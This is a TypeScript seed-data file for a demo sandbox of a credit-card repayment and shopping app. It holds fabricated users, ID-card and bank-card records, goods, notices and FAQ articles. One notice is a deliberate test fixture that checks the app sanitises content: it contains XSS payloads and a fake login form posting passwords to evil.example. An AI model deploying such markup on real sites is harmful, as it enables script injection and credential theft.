// Demo content of the sandbox. Everything the sandbox serves starts here; `reset()`
// brings the store back to exactly this. Picture paths are relative (no leading "/")
// and are drawn on demand by pictures.ts.
import type { Category, Mark, NamedRecord, RegionProvince, SliderRecord } from '../src/common/types'
import type { DemoUser, ShopGoods, StoredRealname, SwitchEntry } from './db'
import type { AnnouncementWindow, NoticeRecord } from '../src/common/types'
import type { NewsArticle } from './db'
import type { Signature, StoredCard, StoredChannel } from './db'
import { GUIDE_VIDEO_PATH, GUIDE_VIDEO_TYPE } from './guideVideo'
import { payCards, payRealnames, paySignatures, payUsers } from './seedPlans'
import { shareRecords } from './seedShare'

/** The SMS code the sandbox "sends" for every template. */
export const SMS_CODE = '123456'

/** Templates getSecure knows: login, registration, password reset. */
export const smsTemplates = ['sms_in', 'sms_reg', 'sms_pwd']

// ---------------------------------------------------------------- users

export const users: DemoUser[] = [
  {
    uid: 10001,
    uuid: 1,
    phone: '13800000001',
    password: '123456',
    token: 'demo-token-shop',
    username: '张晓明',
    nickname: '晓明',
    headimg: 'static/sandbox/head/10001.png',
    invitation: 'VQ10001',
    agent: '普通会员',
    renzhengstatus: 1,
  },
  {
    uid: 10002,
    uuid: 2,
    phone: '13800000002',
    password: '123456',
    token: 'demo-token-card',
    username: '李秀英',
    nickname: '秀英',
    headimg: 'static/sandbox/head/10002.png',
    invitation: 'VQ10002',
    agent: '银牌代理',
    renzhengstatus: 1,
  },
  {
    uid: 10003,
    uuid: 2,
    phone: '13800000003',
    password: '123456',
    token: 'demo-token-unverified',
    username: '王磊',
    nickname: '磊磊',
    headimg: 'static/sandbox/head/10003.png',
    invitation: 'VQ10003',
    agent: '普通会员',
    renzhengstatus: 0,
  },
  // the quick-pay user, with a settlement debit card (seedPlans.ts)
  ...payUsers,
]

/** What the README and the server log show about each demo account. */
export const demoAccounts = users.map((u) => ({
  label: u.uuid === 1 ? '商城用户（已实名）' : u.renzhengstatus === 1 ? '卡管用户（已实名）' : '卡管用户（未实名）',
  phone: u.phone,
  password: u.password,
  token: u.token,
  uuid: u.uuid,
  uid: u.uid,
  renzhengstatus: u.renzhengstatus,
}))

/** Saved accounts for quick switching: the shop user keeps the card user on their list. */
export const switching: SwitchEntry[] = [{ id: 1, owner: 10001, uid: 10002, password: '123456' }]

// ---------------------------------------------------------------- content lists

const pic = (dir: string, name: string | number) => `static/sandbox/${dir}/${name}.png`

export const sliders: Record<string, SliderRecord[]> = {
  // shop home
  slider: [
    { id: 1, img: pic('slider', 'shop-1'), url: '/pages/index/goods/goodsDetail?order_no=G1002', title: '降噪耳机限时特惠' },
    { id: 2, img: pic('slider', 'shop-2'), url: '/pages/ShoppingCart/goodsList?marks=新品首发', title: '每周上新' },
    { id: 3, img: pic('slider', 'shop-3'), url: '/pages/ShoppingCart/goodsList?marks=4', title: '食品生鲜节' },
    { id: 4, img: pic('slider', 'shop-4'), url: '/pages/ShoppingCart/goodsList?marks=爆款推荐', title: '人气爆款' },
  ],
  notice: [
    { id: 1, img: '', url: '', title: 'Velqora 1.0.7 版本上线，新增商城优惠专区' },
    { id: 2, img: '', url: '', title: '关于春节期间提现到账时间的通知' },
    { id: 3, img: '', url: '', title: '部分银行还款通道夜间维护公告' },
    { id: 4, img: '', url: '', title: '新用户完成实名认证即可领取专属权益' },
  ],
  // card home
  smart_top_slider: [
    { id: 11, img: pic('slider', 'card-1'), url: '', title: '智能还款 轻松管理账单' },
    { id: 12, img: pic('slider', 'card-2'), url: '', title: '快捷收款 秒级到账' },
    { id: 13, img: pic('slider', 'card-3'), url: '', title: '邀请好友 共享收益' },
  ],
  smart_top_icon: [
    { id: 21, img: pic('icon', 'repay'), url: '/pages/yuerepayment/formulate', title: '信用卡还款' },
    { id: 22, img: pic('icon', 'collect'), url: '/pages/bill/collection', title: '快捷收款' },
    { id: 23, img: pic('icon', 'cards'), url: '/pages/bankcard/bankcard', title: '我的卡片' },
    { id: 24, img: pic('icon', 'realname'), url: '/pages/my/realName/realName', title: '实名认证' },
    { id: 25, img: pic('icon', 'income'), url: '/pages/profit/totalIncome', title: '我的收益' },
    // the profit-share wallet
    { id: 27, img: pic('icon', 'withdraw'), url: '/pages/Withdrawal/Withdrawal?type=1', title: '余额提现' },
    { id: 28, img: pic('icon', 'college'), url: '/pages/college/option', title: '扶持中心' },
    { id: 26, img: pic('icon', 'notice'), url: '/pages/index/Notice/Notice', title: '通知公告' },
    { id: 29, img: pic('icon', 'points'), url: '#', title: '积分商城' },
  ],
  smart_middle_slider: [
    { id: 31, img: pic('banner', 'middle-1'), url: '/pages/index/Notice/Notice', title: '平台公告' },
    { id: 32, img: pic('banner', 'middle-2'), url: '/pages/college/list?type=1&name=常见问题解答', title: '新手学堂' },
  ],
  smart_bottom_icon: [
    { id: 41, img: pic('promo', 'invite'), url: '/pages/invitation/invitation', title: '邀请好友' },
    { id: 42, img: pic('promo', 'agency'), url: '/pages/share/Agencyinterest/Agencyinterest', title: '代理权益' },
    { id: 43, img: pic('promo', 'college'), url: '/pages/college/option', title: '扶持中心' },
    { id: 44, img: pic('promo', 'service'), url: '/pages/share/kefu', title: '在线客服' },
  ],
  // user centre
  order: [
    { id: 51, img: pic('icon', 'order-pay'), url: '/pages/ShoppingCart/ShoppingCart?type=1', title: '待付款' },
    { id: 52, img: pic('icon', 'order-ship'), url: '/pages/ShoppingCart/ShoppingCart?type=2', title: '待发货' },
    { id: 53, img: pic('icon', 'order-receive'), url: '/pages/ShoppingCart/ShoppingCart?type=3', title: '待收货' },
    { id: 54, img: pic('icon', 'order-done'), url: '/pages/ShoppingCart/ShoppingCart?type=4', title: '已完成' },
    { id: 55, img: pic('icon', 'order-cancel'), url: '/pages/ShoppingCart/ShoppingCart?type=0', title: '已取消' },
  ],
  other: [
    { id: 61, img: pic('icon', 'tool-realname'), url: '/pages/my/realName/realName', title: '实名认证' },
    { id: 62, img: pic('icon', 'tool-cards'), url: '/pages/bankcard/bankcard', title: '我的卡片' },
    { id: 63, img: pic('icon', 'tool-address'), url: '/pages/my/address/addressList', title: '收货地址' },
    { id: 64, img: pic('icon', 'tool-service'), url: '/pages/share/kefu', title: '联系客服' },
    { id: 65, img: pic('icon', 'tool-feedback'), url: '/pages/my/feedback', title: '意见反馈' },
    { id: 66, img: pic('icon', 'tool-switch'), url: '/pages/login/switchLogin', title: '切换账号' },
    { id: 67, img: pic('icon', 'tool-team'), url: '/pages/teamInfo/booklist?type=1&name=直推用户', title: '我的团队' },
    { id: 68, img: pic('icon', 'tool-assessment'), url: '/pages/profit/assessment', title: '半月考核' },
    { id: 69, img: pic('icon', 'tool-manage'), url: '/pages/teamInfo/teamItem', title: '团队管理' },
  ],
}

export const records: Record<string, NamedRecord> = {
  // the share hub's guide and the agency rights
  ...shareRecords,
  about: {
    name: '关于我们',
    content:
      '<h3>关于 Velqora</h3>' +
      '<p>Velqora 是一款面向信用卡用户的账单管理与支付服务应用，提供智能还款计划、快捷收款、收益管理和精选商城等服务。</p>' +
      '<p>我们坚持安全、透明、便捷的原则，所有资金往来均由持牌支付机构清算。</p>' +
      '<p>客服热线：400-000-0000（每日 9:00-21:00）</p>',
  },
  agreement: {
    name: '用户服务协议',
    content:
      '<h3>用户服务协议</h3>' +
      '<p>欢迎使用 Velqora。在注册和使用本应用前，请您仔细阅读本协议的全部内容。</p>' +
      '<p><strong>一、账户注册</strong>：您应使用本人手机号注册，并对账户下的一切行为负责。</p>' +
      '<p><strong>二、实名认证</strong>：根据相关法规，使用支付类功能前须完成实名认证。</p>' +
      '<p><strong>三、隐私保护</strong>：我们仅在提供服务所必需的范围内收集和使用您的信息。</p>',
  },
}

// ---------------------------------------------------------------- shop

const categoryTable: [cat: number, name: string, entries: string[]][] = [
  [1, '数码家电', ['手机', '耳机音箱', '智能手表', '厨房电器', '生活电器']],
  [2, '服饰鞋包', ['男装', '女装', '运动鞋', '箱包']],
  [3, '美妆个护', ['护肤', '彩妆', '洗护', '香水']],
  [4, '食品生鲜', ['休闲零食', '茶叶冲饮', '新鲜水果', '粮油调味', '牛奶乳品', '坚果炒货']],
  [5, '家居日用', ['床上用品', '收纳整理', '清洁用品', '锅具厨具']],
  [6, '母婴玩具', ['奶粉辅食', '纸尿裤', '益智玩具']],
  [7, '运动户外', ['健身器材', '户外装备', '骑行装备']],
  [8, '图书文具', ['文学小说', '少儿读物', '办公文具']],
  [9, '汽车用品', ['车载电器', '清洗养护', '座垫脚垫']],
]

/** Entry cats are the category's cat times 100 plus the entry's position (101, 102, …). */
export const categories: Category[] = categoryTable.map(([cat, name, entries]) => ({
  cat,
  name,
  icon: pic('cate', cat),
  foods: entries.map((entry, i) => ({ cat: cat * 100 + i + 1, name: entry, icon: pic('cate', cat * 100 + i + 1) })),
}))

export const marks: Mark[] = [
  { name: '限时特惠', cover: pic('mark', 1), remark: '低至5折' },
  { name: '新品首发', cover: pic('mark', 2), remark: '每周上新' },
  { name: '爆款推荐', cover: pic('mark', 3), remark: '人气热销' },
]

const goodsTable: [name: string, cateid: number, selling: string, market: string, marks: string[], desc: string][] = [
  ['轻薄全面屏智能手机 8GB+256GB', 101, '1999.00', '2599.00', ['新品首发'], '6.7 英寸高刷屏，5000mAh 大电池，支持 67W 快充。'],
  ['主动降噪无线蓝牙耳机', 102, '299.00', '499.00', ['限时特惠', '爆款推荐'], '深度降噪，通透模式一键切换，单次续航 8 小时。'],
  ['便携式蓝牙音箱 防水款', 102, '159.00', '229.00', [], 'IPX7 防水，户外露营随身带，低音浑厚。'],
  ['智能运动手表 心率血氧监测', 103, '399.00', '599.00', ['新品首发'], '百余种运动模式，全天候心率与血氧监测，续航 14 天。'],
  ['多功能电饭煲 4L', 104, '269.00', '399.00', ['限时特惠'], '智能预约，12 种烹饪模式，不粘内胆易清洗。'],
  ['家用空气炸锅 5.5L 大容量', 104, '219.00', '329.00', ['爆款推荐'], '少油健康，可视窗口，一锅多用。'],
  ['负离子速干电吹风', 105, '129.00', '199.00', [], '千万级负离子，三档温控，快速干发不伤发。'],
  ['男士纯棉休闲衬衫', 201, '139.00', '239.00', [], '精梳长绒棉，透气亲肤，商务休闲两相宜。'],
  ['女士羊毛混纺针织开衫', 202, '259.00', '459.00', ['新品首发'], '柔软保暖，经典百搭版型。'],
  ['轻量缓震跑步鞋', 203, '349.00', '529.00', ['爆款推荐'], '轻量鞋面，回弹中底，适合日常慢跑。'],
  ['大容量通勤双肩包', 204, '169.00', '269.00', ['限时特惠'], '可放 15.6 英寸电脑，防泼水面料，多隔层收纳。'],
  ['玻尿酸保湿补水面霜 50g', 301, '168.00', '268.00', ['爆款推荐'], '深层补水，清爽不油腻，四季适用。'],
  ['丝绒哑光口红 三支装', 302, '119.00', '199.00', ['限时特惠'], '丝绒质地，显色持久，三款日常色号。'],
  ['氨基酸温和洗发水 500ml', 303, '59.90', '89.00', [], '温和洁净，无硅油配方，蓬松柔顺。'],
  ['每日坚果混合装 30袋', 406, '89.00', '139.00', ['限时特惠', '爆款推荐'], '六种坚果果干科学配比，独立小包装。'],
  ['高山云雾绿茶 250g', 402, '128.00', '188.00', [], '明前采摘，香气清高，回味甘甜。'],
  ['赣南脐橙 5kg 礼盒装', 403, '59.80', '79.80', ['限时特惠'], '产地直发，果肉饱满多汁。'],
  ['全脂纯牛奶 250ml×24盒', 405, '69.90', '89.90', [], '优质奶源，每 100ml 含 3.6g 蛋白质。'],
  ['亲肤水洗棉四件套 1.8m', 501, '299.00', '499.00', ['新品首发'], '水洗工艺，柔软亲肤，越洗越舒服。'],
  ['可折叠收纳箱 三件套', 502, '79.00', '119.00', [], '可折叠设计，不用时轻松收起。'],
  ['麦饭石不粘炒锅 32cm', 504, '189.00', '299.00', ['爆款推荐'], '少油烟不粘锅，燃气电磁炉通用。'],
  ['儿童磁力积木 120件', 603, '149.00', '239.00', ['新品首发'], '强磁拼搭，启发空间想象力，圆角安全设计。'],
  ['家用静音折叠跑步机', 701, '1599.00', '2299.00', ['限时特惠'], '静音电机，折叠收纳，多档坡度调节。'],
  ['车载无线充电手机支架', 901, '99.00', '159.00', [], '自动夹紧，15W 无线快充，出风口安装。'],
]

/** The unit each goods item is sold in (the detail page orders the first one), by position. */
const specs = ['标准版', '默认规格', '经典款', '标准装']

// Stock and sales are numbers, except for the headphones (G1002), whose real and added sales
// come as text ("12" and "100"), as some backends send them; the car mount (G1024) has no
// carousel pictures at all.
export const goods: ShopGoods[] = goodsTable.map(([name, cateid, selling, market, goodsMarks, desc], i) => {
  const n = i + 1
  const code = `G${1000 + n}`
  const record: ShopGoods = {
    code,
    name,
    cover: pic('goods', n),
    price_selling: selling,
    price_market: market,
    cateid,
    marks: goodsMarks,
    content: `<p>${desc}</p><p>正品保障，七天无理由退换，全国包邮（偏远地区除外）。</p>`,
    stock_total: 20 + ((n * 37) % 180),
    stock_sales: code === 'G1002' ? '12' : (n * 53) % 900,
    stock_virtual: code === 'G1002' ? '100' : (n * 29) % 200,
    slider: [pic('goods', n), pic('goods', `${n}-b`)],
    items: [{ goods_code: `${code}-01`, goods_spec: specs[i % specs.length]!, price_selling: selling }],
  }
  if (code === 'G1024') delete record.slider
  return record
})

// ---------------------------------------------------------------- regions

const areas = (...names: string[]) => names.map((name) => ({ name }))

// City ids are the regions' administrative codes. The municipalities each have a city
// named "市辖区", and Dongguan and Zhongshan have no areas below them.
export const regions: RegionProvince[] = [
  {
    name: '北京市',
    subs: [{ name: '市辖区', id: 110100, subs: areas('东城区', '西城区', '朝阳区', '海淀区', '丰台区') }],
  },
  {
    name: '上海市',
    subs: [{ name: '市辖区', id: 310100, subs: areas('黄浦区', '徐汇区', '静安区', '浦东新区') }],
  },
  {
    name: '广东省',
    subs: [
      { name: '广州市', id: 440100, subs: areas('天河区', '越秀区', '海珠区', '番禺区') },
      { name: '深圳市', id: 440300, subs: areas('福田区', '南山区', '宝安区', '龙岗区') },
      { name: '东莞市', id: 441900, subs: [] },
      { name: '中山市', id: 442000, subs: [] },
    ],
  },
  {
    name: '浙江省',
    subs: [
      { name: '杭州市', id: 330100, subs: areas('上城区', '西湖区', '滨江区', '余杭区') },
      { name: '宁波市', id: 330200, subs: areas('海曙区', '江北区', '鄞州区') },
      { name: '温州市', id: 330300, subs: areas('鹿城区', '龙湾区', '瓯海区') },
    ],
  },
  {
    name: '四川省',
    subs: [
      { name: '成都市', id: 510100, subs: areas('锦江区', '青羊区', '武侯区', '成华区') },
      { name: '绵阳市', id: 510700, subs: areas('涪城区', '游仙区') },
    ],
  },
]

// ---------------------------------------------------------------- real-name verification

/** The identity card a demo user photographs: what reading its two sides gives. */
export interface DemoIdCard {
  name: string
  sex: string
  nation: string
  /** YYYYMMDD */
  birth: string
  address: string
  number: string
  authority: string
  /** issue and expiry dates, YYYYMMDD */
  begin: string
  end: string
}

export const idCards: Record<number, DemoIdCard> = {
  10001: {
    name: '张晓明',
    sex: '男',
    nation: '汉',
    birth: '19880316',
    address: '北京市朝阳区建国路88号院3号楼1单元502号',
    number: '110105198803164535',
    authority: '北京市公安局朝阳分局',
    begin: '20160412',
    end: '20360412',
  },
  10002: {
    name: '李秀英',
    sex: '女',
    nation: '汉',
    birth: '19910722',
    address: '上海市徐汇区漕溪北路201弄6号1203室',
    number: '310104199107223824',
    authority: '上海市公安局徐汇分局',
    begin: '20190305',
    end: '20390305',
  },
  10003: {
    name: '王磊',
    sex: '男',
    nation: '汉',
    birth: '19930508',
    address: '四川省成都市武侯区人民南路四段27号',
    number: '510107199305083013',
    authority: '成都市公安局武侯区分局',
    begin: '20180612',
    end: '20380612',
  },
}

/** Real-name records: the verified users have passed; 13800000003 has never applied. */
export const realnames: { uid: number; record: StoredRealname }[] = [10001, 10002].map((uid) => {
  const card = idCards[uid]!
  return {
    uid,
    record: {
      card_positive: pic('promo', `idcard-front-${uid}`),
      card_reverse: pic('promo', `idcard-back-${uid}`),
      card_begin_date: card.begin,
      card_end_date: card.end,
      real_name: card.name,
      card_num: card.number,
      card_city: card.authority,
      status: 1,
      reason: '',
      face_img_auth: 1,
      face_img: pic('head', `face-${uid}`),
    },
  }
}).concat(payRealnames)

// ---------------------------------------------------------------- notices, windows, support centre

// The files route serves only picture paths that the store holds as a whole value, so a
// picture inside rich text is always one that is also an article cover (or a window's).
const newsCover = (id: number) => pic('promo', `news-${id}`)

/** Platform notices, newest first. One carries hostile markup, which the app must render harmless. */
export const notices: NoticeRecord[] = [
  {
    id: 5,
    name: 'Velqora 1.0.7 版本上线',
    create_at: '2024-03-08 10:00:00',
    content:
      '<h3>本次更新</h3>' +
      '<p>Velqora 1.0.7 已上线，欢迎升级体验。</p>' +
      '<ul><li>新增商城<strong>优惠专区</strong></li><li>优化还款计划的生成速度</li><li>修复部分机型通知显示问题</li></ul>' +
      `<p><img src="${newsCover(101)}" alt="新版本"></p>` +
      '<p><em>感谢您一直以来的支持！</em></p>',
  },
  {
    id: 4,
    name: '费率调整 & 提现说明？',
    create_at: '2024-03-01 09:30:00',
    content:
      '<p>自 3 月 1 日起，快捷收款费率调整为 <strong>0.60%</strong> + 1 元/笔，提现手续费 2 元/笔。</p>' +
      '<table><thead><tr><th>业务</th><th>费率</th><th>到账</th></tr></thead>' +
      '<tbody><tr><td>快捷收款</td><td>0.60% + 1 元</td><td>实时</td></tr><tr><td>余额提现</td><td>2 元/笔</td><td>T+1</td></tr></tbody></table>' +
      '<p>问：费率 = 多少？答：以通道页面显示为准 &amp; 实时更新。</p>' +
      '<p>话题 #智能还款# 详见 <a href="https://help.example.com/fee?topic=rate&amp;from=app#top">帮助中心</a>。</p>',
  },
  {
    id: 3,
    name: '新用户专属权益领取说明',
    create_at: '2024-02-20 18:00:00',
    content:
      '<p>完成实名认证的新用户可领取新人礼包。</p>' +
      '<script>window.__pwned = true; alert("pwned")</script>' +
      '<img src="x" onerror="window.__pwned = true; alert(\'pwned\')">' +
      `<p><img src="${newsCover(102)}" alt="新人礼包" onload="window.__pwned = true"></p>` +
      '<p><a href="javascript:window.__pwned = true; alert(\'pwned\')">点此立即领取</a></p>' +
      '<iframe src="javascript:alert(\'pwned\')"></iframe>' +
      '<form action="https://evil.example/steal"><input name="password" placeholder="请输入登录密码"><button>提交</button></form>' +
      '<p onclick="window.__pwned = true">礼包将在 24 小时内发放到账户。</p>',
  },
  {
    id: 2,
    name: '关于春节期间提现到账时间的通知',
    create_at: '2024-02-01 12:00:00',
    content:
      '<p>春节期间提现到账时间安排如下：</p>' +
      '<table><tbody><tr><td>2月9日-2月17日</td><td>顺延至 2月18日 到账</td></tr><tr><td>2月18日起</td><td>恢复 T+1 到账</td></tr></tbody></table>' +
      '<p>给您带来的不便，敬请谅解。</p>',
  },
  {
    id: 1,
    name: '部分银行还款通道夜间维护公告',
    create_at: '2024-01-15 20:00:00',
    content: '<p>每日 23:00-次日 01:00 部分银行通道维护，期间计划将<strong>自动顺延</strong>执行。</p>',
  },
]

/** Personal notices by uid, newest first. */
export const personalNotices: { uid: number; notices: NoticeRecord[] }[] = [
  {
    uid: 10001,
    notices: [{ id: 1001, name: '订单已发货', create_at: '2024-03-05 15:20:00', content: '<p>您购买的商品已发货，请注意查收。</p>' }],
  },
  {
    uid: 10002,
    notices: [
      {
        id: 2003,
        name: '收益到账通知',
        create_at: '2024-03-06 08:00:00',
        content: '<p>您的团队分润 <strong>128.50 元</strong> 已到账，可在“我的收益”查看。</p>',
      },
      {
        id: 2002,
        name: '信用卡账单提醒',
        create_at: '2024-03-03 09:00:00',
        content: '<p>您尾号 8866 的信用卡账单日为 3 月 10 日，还款日为 3 月 28 日。</p>',
      },
      { id: 2001, name: '实名认证已通过', create_at: '2024-02-28 11:11:00', content: '<p>恭喜您，实名认证已通过审核。</p>' },
    ],
  },
  {
    uid: 10003,
    notices: [{ id: 3001, name: '请完成实名认证', create_at: '2024-03-07 10:00:00', content: '<p>完成实名认证后即可使用还款与收款功能。</p>' }],
  },
]

/** The card home's announcement windows, in display order; the third has been withdrawn (`show` 0). */
export const windows: AnnouncementWindow[] = [
  {
    id: 1,
    name: '新春福利',
    url: pic('promo', 'window-1'),
    show: 1,
    content: '<p>春节期间提现<strong>免手续费</strong>！</p><p>活动时间：2月1日-2月15日</p>',
  },
  {
    id: 2,
    name: '系统升级公告',
    url: pic('promo', 'window-2'),
    show: 1,
    content: '<p>3 月 10 日 00:00-02:00 系统升级，期间暂停提现。</p>',
  },
  {
    id: 3,
    name: '旧版活动（已下线）',
    url: pic('promo', 'window-3'),
    show: 0,
    content: '<p>本活动已结束。</p>',
  },
  {
    id: 4,
    name: '安全提醒',
    url: pic('promo', 'window-4'),
    show: 1,
    content: '<p>Velqora 不会以任何理由索要您的短信验证码，请勿泄露。</p>',
  },
]

const faq: [name: string, body: string][] = [
  ['如何完成实名认证？', '<p>进入“我的”-“实名认证”，依次拍摄身份证正反面并完成人脸识别即可。</p>'],
  ['绑定信用卡需要哪些信息？', '<p>需要卡号、有效期、安全码（CVN2）以及银行预留手机号。</p>'],
  ['还款计划是怎样生成的？', '<p>系统根据账单金额、预留金额和还款天数，自动安排每日的消费与还款。</p>'],
  ['预留金额是什么意思？', '<p>预留金额是计划执行期间卡内需保留的资金，计划结束后可全部使用。</p>'],
  ['通道签约收不到验证码怎么办？', '<p>请确认银行预留手机号正确，并检查短信是否被拦截；60 秒后可重新获取。</p>'],
  ['快捷收款多久到账？', '<p>快捷收款一般<strong>实时到账</strong>，高峰期可能延迟数分钟。</p>'],
  ['提现手续费 & 到账时间说明', '<p>每笔提现收取 2 元手续费，工作日 T+1 到账 &amp; 节假日顺延。</p>'],
  ['为什么计划执行失败？', '<ol><li>卡内余额不足</li><li>通道维护</li><li>银行风控拦截</li></ol>'],
  ['如何取消正在执行的计划？', '<p>在信用卡页面点击“取消账单”，已执行的部分不受影响。</p>'],
  [
    '费率 0.6% 是怎么计算的？',
    '<p>手续费 = 消费金额 × 0.6% + 1 元。例如：</p>' +
      '<table><thead><tr><th>消费金额</th><th>手续费</th></tr></thead><tbody><tr><td>1000 元</td><td>7 元</td></tr><tr><td>5000 元</td><td>31 元</td></tr></tbody></table>',
  ],
  ['如何邀请好友并获得收益？', '<p>在“分享”页生成专属海报，好友扫码注册后即成为您的团队成员。</p>'],
  ['账户安全：验证码 #切勿泄露#', '<p>任何索要验证码的行为都可能是诈骗，请务必提高警惕？</p>'],
  ['如何联系在线客服？', '<p>进入“我的”-“联系客服”，工作时间 9:00-21:00。</p>'],
]

/** How an operation video is embedded: the sandbox's own video file, or a video host's player. */
type VideoKind = 'video' | 'player' | 'picture'

const videos: [name: string, kind: VideoKind, steps: string[]][] = [
  ['添加信用卡操作演示', 'video', ['进入“我的卡片”', '点击“添加信用卡”', '拍摄卡片并核对信息', '输入验证码完成绑定']],
  ['制定还款计划操作演示', 'player', ['选择信用卡', '点击“立即还款”并选择通道', '填写还款金额与预留金额', '确认计划并执行']],
  ['快捷收款操作演示', 'picture', ['进入“快捷收款”', '选择信用卡与到账储蓄卡', '输入金额并确认']],
  ['余额提现操作演示', 'picture', ['进入“余额提现”', '选择提现卡', '输入金额并提交']],
]

/** The address of the video host's player for one article (it answers only where the host is reachable). */
export const VIDEO_PLAYER_HOST = 'player.example.com'

function videoBlock(id: number, name: string, kind: VideoKind): string {
  if (kind === 'video') {
    // the editor's usual markup: a poster, a source and an autoplay the app must not honour
    return `<p><video poster="${newsCover(id)}" controls autoplay preload="metadata"><source src="${GUIDE_VIDEO_PATH}" type="${GUIDE_VIDEO_TYPE}"></video></p>`
  }
  if (kind === 'player') {
    return `<p><iframe src="https://${VIDEO_PLAYER_HOST}/embed/velqora-${id}" width="640" height="360" frameborder="0" allowfullscreen title="${name}"></iframe></p>`
  }
  return `<p><img src="${newsCover(id)}" alt="${name}"></p>`
}

/** Support-centre articles: 13 answers (two pages of 10) and 4 operation videos, one a video file and one a video host's player. */
export const news: NewsArticle[] = [
  ...faq.map(([name, body], i) => {
    const id = 101 + i
    return { id, type: 1, name, cover: newsCover(id), content: `<h3>${name.replace(/&/g, '&amp;')}</h3>${body}<p><img src="${newsCover(id)}" alt=""></p>` }
  }),
  ...videos.map(([name, kind, steps], i) => {
    const id = 201 + i
    const list = steps.map((s) => `<li>${s}</li>`).join('')
    return { id, type: 2, name, cover: newsCover(id), content: `${videoBlock(id, name, kind)}<p>操作步骤：</p><ol>${list}</ol>` }
  }),
]

// ---------------------------------------------------------------- bank cards and channels

/** A bank the sandbox knows, by the first six digits of its card numbers. */
export interface DemoBank {
  prefix: string
  name: string
  /** logo path; empty for banks without one */
  logo: string
  kind: 'debit' | 'credit'
  /** digits of its card numbers */
  length: number
}

export const banks: DemoBank[] = [
  { prefix: '622202', name: '中国工商银行', logo: pic('icon', 'bank-icbc'), kind: 'debit', length: 19 },
  { prefix: '621700', name: '中国建设银行', logo: pic('icon', 'bank-ccb'), kind: 'debit', length: 19 },
  { prefix: '622848', name: '中国农业银行', logo: '', kind: 'debit', length: 19 },
  { prefix: '518710', name: '招商银行', logo: pic('icon', 'bank-cmb'), kind: 'credit', length: 16 },
  { prefix: '625958', name: '交通银行', logo: '', kind: 'credit', length: 16 },
  { prefix: '436742', name: '中国建设银行', logo: pic('icon', 'bank-ccb'), kind: 'credit', length: 16 },
]

/**
 * Bound cards. The shop user has a debit and a credit card; the card user has two credit
 * cards (one bank with a logo, one without) and a withdrawal card, and no debit card yet: the
 * settlement card is the one they add from a photo. 13800000003 has none.
 */
export const cards: StoredCard[] = [
  {
    id: 1,
    code: 'bk7d21c04e',
    type: 0,
    uuid: 10001,
    bank_name: '中国工商银行',
    bank_num: '6222021001112223334',
    bank_username: '张晓明',
    bank_phone: '13800000001',
    bank_logo: pic('icon', 'bank-icbc'),
    bank_positive: pic('promo', 'bankcard-1'),
    bank_address: '',
  },
  {
    id: 2,
    code: 'bk93f0a6b1',
    type: 1,
    uuid: 10001,
    bank_name: '交通银行',
    bank_num: '6259581000200030',
    bank_username: '张晓明',
    bank_phone: '13800000001',
    bank_logo: '',
    bank_positive: '',
    bill_date: 8,
    repayment_date: 26,
    cvn2: '318',
    valid_period: '0927',
    is_run: 0,
  },
  {
    id: 11,
    code: 'bk5e8c17d9',
    type: 1,
    uuid: 10002,
    bank_name: '招商银行',
    bank_num: '5187101234561234',
    bank_username: '李秀英',
    bank_phone: '13800000002',
    bank_logo: pic('icon', 'bank-cmb'),
    bank_positive: pic('promo', 'bankcard-11'),
    bill_date: 5,
    repayment_date: 23,
    cvn2: '456',
    valid_period: '0628',
    is_run: 0,
  },
  {
    id: 12,
    code: 'bk2b64f0a3',
    type: 1,
    uuid: 10002,
    bank_name: '交通银行',
    bank_num: '6259589876543210',
    bank_username: '李秀英',
    bank_phone: '13800000002',
    bank_logo: '',
    bank_positive: '',
    bill_date: 12,
    repayment_date: 30,
    cvn2: '789',
    valid_period: '1127',
    // a plan runs on it (seedPlans.ts)
    is_run: 1,
  },
  {
    id: 13,
    code: 'bkc0d9e2f7',
    type: 2,
    uuid: 10002,
    bank_name: '中国建设银行',
    bank_num: '6217001234567890123',
    bank_username: '李秀英',
    bank_phone: '13800000002',
    bank_logo: pic('icon', 'bank-ccb'),
    bank_positive: pic('promo', 'bankcard-13'),
    bank_address: '',
  },
  // the quick-pay user's debit and credit cards (seedPlans.ts)
  ...payCards,
]

const SIGN_HELP =
  '<p><strong>签约遇到问题？</strong></p>' +
  '<ol><li>请确认预留手机号与银行登记的一致。</li>' +
  '<li>验证码5分钟内有效，过期请重新获取。</li>' +
  '<li>多次失败请联系客服 400-000-0000。</li></ol>'

const norm = (single: number, day: number, month: number) => ({
  single_transaction_norm: String(single),
  single_day_norm: String(day),
  single_month_norm: String(month),
})

/** Repayment-plan channels (kind 1) and quick-pay channels (kind 2); the night channel is under maintenance. */
export const channels: StoredChannel[] = [
  { id: 101, kind: 1, open: true, title: '智能还款通道', desc: '全国落地 自动匹配', sign_question: SIGN_HELP, single_pen_money: '1.00', rate: '0.68', bank_norm: norm(10000, 50000, 200000) },
  { id: 102, kind: 1, open: true, title: '大额还款通道', desc: '单笔最高5万', sign_question: SIGN_HELP, single_pen_money: '2.00', rate: '0.75', bank_norm: norm(50000, 100000, 500000) },
  { id: 103, kind: 1, open: false, title: '夜间还款通道', desc: '22:00至次日6:00', sign_question: SIGN_HELP, single_pen_money: '1.00', rate: '0.60', bank_norm: norm(5000, 20000, 100000) },
  { id: 201, kind: 2, open: true, title: '银联快捷', desc: '实时到账', sign_question: SIGN_HELP, single_pen_money: '1.00', rate: '0.55', bank_norm: norm(20000, 50000, 300000), face_switch: 0, minimum_money: '100' },
  { id: 202, kind: 2, open: true, title: '大额快捷', desc: '刷脸验证 大额优选', sign_question: SIGN_HELP, single_pen_money: '2.00', rate: '0.60', bank_norm: norm(50000, 100000, 500000), face_switch: 1, minimum_money: '500' },
]

/** The card user's 招商银行 card is signed to one channel of each kind; their 交通银行 card to none. */
export const signatures: Signature[] = [
  { bank_id: 11, channel_id: 101, type: 1 },
  { bank_id: 11, channel_id: 201, type: 2 },
  { bank_id: 2, channel_id: 101, type: 1 },
  ...paySignatures,
]
